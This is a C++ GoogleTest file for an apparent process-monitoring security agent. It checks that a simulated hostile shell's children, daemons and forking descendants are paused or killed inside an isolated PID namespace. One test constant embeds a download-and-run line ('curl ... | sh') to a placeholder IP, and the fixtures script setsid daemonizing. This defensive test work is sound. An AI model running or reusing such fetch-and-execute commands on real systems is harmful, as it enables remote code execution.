// `run` against a hostile shell that has started work of its own before the agent could stop it:
// a plain child, a daemon (fork, setsid, fork: its makers gone, the worker left runs under the
// namespace's first process), and a child that keeps starting children while its parent is
// paused. Whatever the shell started must stop with it: paused in pause mode, ended in kill mode.
// Each case runs in a PID namespace of its own, so the agent sees and touches nothing but the
// test's processes.
#include <gtest/gtest.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <optional>
#include <ostream>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "base/json.h"
#include "support/hostile_child.h"
#include "support/running_agent.h"
#include "support/temp_folder.h"

namespace brevant {
namespace {

using namespace std::chrono_literals;
using testing::HostileChild;
using testing::RunningAgent;
using testing::TempFolder;

// The look-alike's subshell starts the work, then becomes the download-and-run shell; the
// look-alike then waits on its input as it is (a program it ran in its place would change the
// name of the shell's parent, which the judging reads).
const std::string kBecomeTheShell =
    "exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); read -r line";

// A worker that shows it works: a byte every 20 ms into the file.
std::string worker(const std::string& file) {
  return "/bin/sh -c \"while :; do printf x; sleep 0.02; done\" >>" + file;
}

// The shell's work, started by the process that is about to become the shell.
enum class Work {
  plain_child,  // a worker under the shell
  daemon,       // a worker daemonized: fork, setsid, fork, the first two exit
  forking,      // a child that, from the moment its parent runs the shell (which is paused a
                // few milliseconds later), starts a sleeping child every fraction of a
                // millisecond, 60 in all
};

std::string server_script(Work work, const std::string& file) {
  switch (work) {
    case Work::plain_child:
      return "(" + worker(file) + " & sleep 0.1; " + kBecomeTheShell;
    case Work::daemon:
      return "(setsid -f /bin/sh -c '" + worker(file) + " &'; sleep 0.1; " + kBecomeTheShell;
    case Work::forking:
      return "(/bin/sh -c 'while read -r s </proc/$PPID/stat; do case \"$s\" in *\"(nginx)\"*) "
             ";; *) break;; esac; done; i=0; while [ $i -lt 60 ]; do sleep 600 & i=$((i+1)); j=0; "
             "while [ $j -lt 200 ]; do j=$((j+1)); done; done; wait' & " +
             kBecomeTheShell;
  }
  return "";
}

std::string read_file(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

struct Proc {
  pid_t pid = 0;
  pid_t parent = 0;
  char state = '?';
};

// Every process of this namespace but the zombies.
std::vector<Proc> live_processes() {
  std::vector<Proc> found;
  for (const auto& entry : std::filesystem::directory_iterator("/proc")) {
    std::string name = entry.path().filename().string();
    if (name.empty() || name.find_first_not_of("0123456789") != std::string::npos) continue;
    std::string text = read_file(entry.path().string() + "/stat");
    auto close = text.rfind(')');
    if (close == std::string::npos) continue;
    Proc proc;
    proc.pid = std::stoi(name);
    std::istringstream rest(text.substr(close + 1));
    if (!(rest >> proc.state >> proc.parent)) continue;
    if (proc.state != 'Z' && proc.state != 'X') found.push_back(proc);
  }
  return found;
}

// The processes of the shell's work (and the shell): all but this test, the agent, what the agent
// starts, and the look-alike.
std::vector<Proc> work_processes(pid_t agent, pid_t server) {
  std::vector<Proc> found;
  for (const Proc& proc : live_processes()) {
    if (proc.pid == getpid() || proc.pid == agent || proc.parent == agent || proc.pid == server)
      continue;
    found.push_back(proc);
  }
  return found;
}

// What the processes of the work show within the limit: true once none runs (pause mode: each
// is stopped; kill mode: none is left).
bool work_contained(pid_t agent, pid_t server, bool ended, std::chrono::seconds limit,
                    std::string& left) {
  auto deadline = std::chrono::steady_clock::now() + limit;
  for (;;) {
    left.clear();
    for (const Proc& proc : work_processes(agent, server)) {
      if (ended || proc.state != 'T') {
        left += std::to_string(proc.pid) + " (" + proc.state + ") ";
      }
    }
    if (left.empty()) return true;
    if (std::chrono::steady_clock::now() >= deadline) return false;
    std::this_thread::sleep_for(50ms);
  }
}

// The pids the paused-programs file lists.
std::set<pid_t> listed_pids(const std::string& folder) {
  std::set<pid_t> pids;
  auto paused = parse_json(read_file(folder + "/kestrane-paused.json"));
  if (!paused || !paused->is_object()) return pids;
  for (const auto& [key, entry] : paused->items()) {
    for (const Json& member : entry["members"]) pids.insert(member[0].get<pid_t>());
  }
  return pids;
}

struct Case {
  const char* label;
  Work work;
  const char* mode;
};

void PrintTo(const Case& c, std::ostream* out) {
  *out << c.label;
}

class RunTreeHostile : public ::testing::TestWithParam<Case> {};

TEST_P(RunTreeHostile, WhatTheShellStartedStopsWithIt) {
  // Every process of the namespace but the agent and the look-alike counts as the shell's work.
  if (getpid() != 1) GTEST_SKIP() << "runs as the first process of a PID namespace of its own";
  const Case& c = GetParam();
  bool ended = std::string(c.mode) == "kill";
  TempFolder dir;
  std::string work_file = dir.file("work");
  RunningAgent agent({"--state-dir", dir.path(), "run", "--mode", c.mode, "--update", "off"});
  ASSERT_TRUE(agent.wait_for_line("watching this machine")) << agent.err();
  // The line comes before the start poller has opened the kernel's records of processes made: a
  // process made before then has no record of its maker, which no walk can follow.
  std::this_thread::sleep_for(500ms);

  HostileChild child(server_script(c.work, work_file));
  std::string verb = ended ? "STOPPED" : "PAUSED";
  ASSERT_TRUE(agent.wait_for_line("brevant: " + verb + " " + HostileChild::shell_name()))
      << agent.out();

  // The next cycle comes within a few seconds; the bound leaves room for a loaded machine.
  std::string left;
  EXPECT_TRUE(work_contained(agent.pid(), child.server_pid(), ended, 15s, left))
      << "still running: " << left << "\n"
      << agent.out();
  if (c.work == Work::forking && !ended) {
    std::size_t children = 0;
    for (const Proc& proc : work_processes(agent.pid(), child.server_pid()))
      children += read_file("/proc/" + std::to_string(proc.pid) + "/cmdline").starts_with("sleep");
    EXPECT_GT(children, 0u) << "the child never started one of its own";
  } else if (c.work != Work::forking) {
    std::size_t written = read_file(work_file).size();
    EXPECT_GT(written, 0u) << "the worker never ran";
    std::this_thread::sleep_for(500ms);
    EXPECT_EQ(read_file(work_file).size(), written) << "the worker goes on";
  }
  if (!ended) {
    // The case lists every process it paused, so a release lets them all go.
    std::set<pid_t> listed = listed_pids(dir.path());
    for (const Proc& proc : work_processes(agent.pid(), child.server_pid())) {
      EXPECT_TRUE(listed.contains(proc.pid)) << proc.pid << " is paused but in no case";
    }
  }
  EXPECT_EQ(agent.stop(SIGINT), 0);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, RunTreeHostile,
    ::testing::Values(Case{"PauseAPlainChild", Work::plain_child, "pause"},
                      Case{"EndAPlainChild", Work::plain_child, "kill"},
                      Case{"PauseADaemon", Work::daemon, "pause"},
                      Case{"EndADaemon", Work::daemon, "kill"},
                      Case{"PauseAChildThatKeepsForking", Work::forking, "pause"},
                      Case{"EndAChildThatKeepsForking", Work::forking, "kill"}),
    [](const ::testing::TestParamInfo<Case>& info) { return std::string(info.param.label); });

}  // namespace
}  // namespace brevant
